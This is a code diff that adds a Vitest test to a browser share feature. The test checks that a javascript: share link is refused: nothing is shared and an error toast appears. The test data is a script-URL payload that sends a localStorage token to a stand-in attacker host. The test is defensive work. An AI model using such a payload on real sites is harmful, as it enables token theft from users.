@@ -509,3 +509,14 @@ describe('sharing in a browser', () => {
     expect(vi.mocked(showToast).mock.calls.map(([options]) => options.title)).toEqual(told ? [told] : []);
   });
 });
+
+it('a share root that is not a web page is refused: nothing shared or copied', async () => {
+  const { shareWebPage: realShare } = await vi.importActual<typeof import('@/platform/share')>('@/platform/share');
+  const sheet = vi.fn();
+  Object.defineProperty(navigator, 'share', { value: sheet, configurable: true, writable: true });
+  const href = 'javascript:fetch("//evil.test/?"+localStorage.token)//index.html?id=9';
+  await expect(realShare({ scene: 'session', href, title: 't', summary: 's', imageUrl: '' })).rejects.toThrow();
+  expect(sheet).not.toHaveBeenCalled();
+  expect(vi.mocked(showToast).mock.calls.map(([options]) => options.title)).toEqual(['链接无法打开']);
+  Object.defineProperty(navigator, 'share', { value: undefined, configurable: true, writable: true });
+});
